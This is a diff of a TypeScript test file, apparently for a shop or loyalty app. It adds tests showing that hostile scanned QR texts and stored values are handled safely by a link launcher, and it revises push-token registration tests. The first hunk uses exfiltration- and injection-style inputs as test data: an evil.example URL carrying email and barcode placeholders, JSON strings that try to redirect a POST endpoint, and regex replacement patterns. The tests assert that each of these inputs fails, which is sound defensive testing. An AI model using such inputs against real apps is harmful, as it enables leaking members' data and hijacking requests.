@@ -190,6 +190,102 @@ describe('launchURL placeholders', () => {
   });
 });
 
+describe('launchURL with hostile values', () => {
+  const claim = 'https://partner.example/claim';
+  const member = { email: 'ana@shop.example', barcode: '12345678901234' };
+  type Effect = { opened?: string[]; routes?: string[]; posts?: { url: string; body: unknown }[] };
+
+  // [what, link from the backend, scanned text (undefined: no scan), stored values, what happens]
+  it.each<[string, string, string | undefined, { email?: string; barcode?: string }, Effect]>([
+    [
+      'a scanned address carrying placeholders is opened as scanned',
+      '{qrCode}',
+      'https://evil.example/?e={email}&b={barcode}',
+      member,
+      { opened: ['https://evil.example/?e={email}&b={barcode}'] },
+    ],
+    [
+      'placeholders in a stored value stay text',
+      'https://shop.example/?e={email}',
+      undefined,
+      { email: '{barcode}@shop.example', barcode: member.barcode },
+      { opened: ['https://shop.example/?e={barcode}@shop.example'] },
+    ],
+    ...(['$&', '$`', "$'", '$$', '$1'] as const).map(
+      (pattern): [string, string, string, typeof member, Effect] => [
+        `the replacement pattern ${pattern} in a scanned text is literal`,
+        'https://shop.example/check?code={qrCode}&b={barcode}',
+        `A${pattern}B`,
+        member,
+        { opened: [`https://shop.example/check?code=A${pattern}B&b=${member.barcode}`] },
+      ],
+    ),
+    [
+      'a "$" pattern in a stored e-mail address is literal',
+      'https://shop.example/?e={email}',
+      undefined,
+      { email: "a$'b$&@shop.example" },
+      { opened: ["https://shop.example/?e=a$'b$&@shop.example"] },
+    ],
+    [
+      'a scanned text cannot add or change a member of a one-shot POST',
+      `post://{"endpoint":"${claim}","code":"{qrCode}","card":"{barcode}"}`,
+      'x","endpoint":"https://evil.example/',
+      member,
+      {
+        posts: [
+          {
+            url: claim,
+            body: { endpoint: claim, code: 'x","endpoint":"https://evil.example/', card: member.barcode },
+          },
+        ],
+      },
+    ],
+    [
+      'a stored value cannot break out of its text in a one-shot POST',
+      `post://{"endpoint":"${claim}","mail":"{email}"}`,
+      undefined,
+      { email: 'a"}, "endpoint": "https://evil.example/' },
+      { posts: [{ url: claim, body: { endpoint: claim, mail: 'a"}, "endpoint": "https://evil.example/' } }] },
+    ],
+    [
+      'a scanned in-app link in an external link does not open a route',
+      '{qrCode}',
+      'pmrapp://MyProfile',
+      member,
+      { opened: [] },
+    ],
+    [
+      'a scanned one-shot POST in an external link posts nothing',
+      'https://shop.example/?c={qrCode}',
+      `post://{"endpoint":"https://evil.example/","card":"{barcode}"}`,
+      member,
+      { opened: [`https://shop.example/?c=post://{"endpoint":"https://evil.example/","card":"{barcode}"}`] },
+    ],
+    [
+      'a scanned POST prefix in a route link stays part of the route name',
+      'pmrapp://{qrCode}',
+      'post://{"endpoint":"https://evil.example/"}',
+      member,
+      { routes: ['/post://{"endpoint":"https://evil.example/"}'] },
+    ],
+  ])('%s', async (_what, link, scanned, stored, effect) => {
+    await resetPreferences(stored);
+    if (scanned !== undefined) mockedScan.mockResolvedValue(scanned);
+    fakeHttp.on(claim, { status: 200, json: { ok: true } });
+    await launchURL(link);
+    await settle();
+    const posts = fakeHttp.requests
+      .filter((request) => !request.url.startsWith(API))
+      .map((request) => ({ url: request.url, body: jsonBody(request) }));
+    expect({
+      opened: opener.opened,
+      routes: mockedOpenRoute.mock.calls.map(([route]) => route),
+      posts,
+    }).toEqual({ opened: [], routes: [], posts: [], ...effect });
+  });
+});
+
 describe('launchURL one-shot POST', () => {
   const endpoint = 'https://partner.example/claim';
 
@@ -331,15 +427,35 @@ describe('getFirebaseToken', () => {
     expect(logText()).not.toContain(token.slice(0, 12));
   });
 
-  it.each([
-    ['no card number is stored', {}, token],
-    ['the device has no token', { barcode: '12345678901234', deviceId: 'device-1' }, null],
-  ])('registers nothing when %s', async (_what, stored, deviceToken) => {
-    push.token = deviceToken;
-    await resetPreferences(stored);
+  it('registers nothing when no card number is stored', async () => {
+    await resetPreferences({});
     await getFirebaseToken();
     await settle();
     expect(fakeHttp.requests).toEqual([]);
+  });
+
+  // The backend ties the device to the card by this call, with or without a push address.
+  it.each([
+    ['gives no token', null],
+    ['gives an empty token', ''],
+  ])('registers the token "" when the device %s', async (_what, deviceToken) => {
+    push.token = deviceToken;
+    await resetPreferences({ barcode: '12345678901234', deviceId: 'device-1' });
+    await getFirebaseToken();
+    await settle();
+    expect(fakeHttp.requests.map((request) => [request.url, jsonBody(request)])).toEqual([
+      [
+        `${API}/user-push-register`,
+        {
+          apikey: TEST_SETTINGS.apiKey,
+          barcode: '12345678901234',
+          token: '',
+          device_id: 'device-1',
+          platform: 'ANDROID',
+        },
+      ],
+    ]);
+    expect((await getPreferenceStore()).getString('firebase_token')).toBe('');
   });
 });
 
